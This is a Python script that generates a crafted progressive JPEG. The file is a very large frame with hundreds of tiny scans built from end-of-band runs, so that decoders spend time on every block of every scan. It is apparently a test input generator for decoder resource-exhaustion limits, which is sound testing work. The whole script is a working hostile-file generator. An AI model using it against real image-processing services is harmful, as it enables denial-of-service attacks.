#!/usr/bin/env python3
"""Writes a progressive JPEG of a large frame with the given scans over a few bytes of data each,
as a hostile file would: each scan, however few its bytes, is a pass over the frame's blocks.

  scan_flood.py OUT.jpg [--size 16384] [--gray] [--scans N] [--kind ac|libjpeg]

--kind ac repeats an AC refinement scan of the first component whose data, a few hundred bytes
of end-of-band runs, covers every block, so that the decoder visits each one; libjpeg
writes libjpeg's own ten-scan progression (six for gray), the scans a real progressive file
has, over one byte of data each (the rest of each scan decodes as zeros)."""
import argparse
import struct


def segment(marker, payload):
    return bytes([0xFF, marker]) + struct.pack(">H", len(payload) + 2) + payload


def scan(components, ss, se, ah, al):
    payload = bytes([len(components)])
    for c in components:
        payload += bytes([c, 0x00])  # DC and AC table 0
    return segment(0xDA, payload + bytes([ss, se, (ah << 4) | al]))


def eob_runs(blocks):
    # End-of-band runs of 32767 blocks (symbol 0xE0 and 14 more bits), the rest in runs of 2^r
    # (symbol r << 4), padded with ones and 0xFF bytes stuffed.
    bits = ""
    while blocks >= 32767:
        bits += run_code(14) + "1" * 14
        blocks -= 32767
    for r in range(14, -1, -1):
        if blocks & (1 << r):
            bits += run_code(r) + (format(0, "0%db" % r) if r else "")
    bits += "1" * (-len(bits) % 8)
    out = b""
    for i in range(0, len(bits), 8):
        byte = int(bits[i:i + 8], 2)
        out += bytes([byte]) + (b"\x00" if byte == 0xFF else b"")
    return out


# The AC table: the end-of-band runs 0xE0, 0xD0, ..., 0x00, each with a code of four bits (libjpeg
# refuses a code of all ones, so fifteen fill the sixteen).
AC_SYMBOLS = [r << 4 for r in range(14, -1, -1)]


def run_code(r):
    return format(AC_SYMBOLS.index(r << 4), "04b")


def libjpeg_scans(ncomps):
    # jpeg_simple_progression (jcparam.c) for YCbCr and for gray.
    if ncomps == 1:
        return [((1,), 0, 0, 0, 1), ((1,), 1, 5, 0, 2), ((1,), 6, 63, 0, 2),
                ((1,), 1, 63, 2, 1), ((1,), 0, 0, 1, 0), ((1,), 1, 63, 1, 0)]
    dc = (1, 2, 3)
    return [(dc, 0, 0, 0, 1), ((1,), 1, 5, 0, 2), ((3,), 1, 63, 0, 1), ((2,), 1, 63, 0, 1),
            ((1,), 6, 63, 0, 2), ((1,), 1, 63, 2, 1), (dc, 0, 0, 1, 0), ((3,), 1, 63, 1, 0),
            ((2,), 1, 63, 1, 0), ((1,), 1, 63, 1, 0)]


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("out")
    ap.add_argument("--size", type=int, default=16384)
    ap.add_argument("--gray", action="store_true")
    ap.add_argument("--scans", type=int, default=499)
    ap.add_argument("--kind", choices=("ac", "libjpeg"), default="ac")
    a = ap.parse_args()
    ncomps = 1 if a.gray else 3
    comps = tuple(range(1, ncomps + 1))
    data = bytes([0xFF, 0xD8])
    data += segment(0xDB, bytes([0]) + bytes([1] * 64))
    frame = struct.pack(">BHHB", 8, a.size, a.size, ncomps)
    for c in comps:
        frame += bytes([c, 0x11, 0])  # 4:4:4
    data += segment(0xC2, frame)
    # One code of one bit for symbol 0: a DC difference of 0, an AC end of band.
    dc_table = bytes([1] + [0] * 15 + [0])
    counts = [0, 0, 0, len(AC_SYMBOLS)] + [0] * 12
    ac_table = bytes(counts) + bytes(AC_SYMBOLS)
    data += segment(0xC4, bytes([0x00]) + dc_table + bytes([0x10]) + ac_table)
    blocks = ((a.size + 7) // 8) ** 2
    if a.kind == "libjpeg":
        scans = [(s, b"\x00") for s in libjpeg_scans(ncomps)]
    else:
        # A refinement scan looks at every coefficient of its band in each block, even in an
        # end-of-band run: 63 per block here.
        scans = [((comps, 0, 0, 0, 0), b"\x00"), (((1,), 1, 63, 0, 1), eob_runs(blocks))]
        scans += [(((1,), 1, 63, 1, 0), eob_runs(blocks))] * (a.scans - 2)
    for s, entropy in scans:
        data += scan(*s) + entropy
    data += bytes([0xFF, 0xD9])
    with open(a.out, "wb") as f:
        f.write(data)


if __name__ == "__main__":
    main()
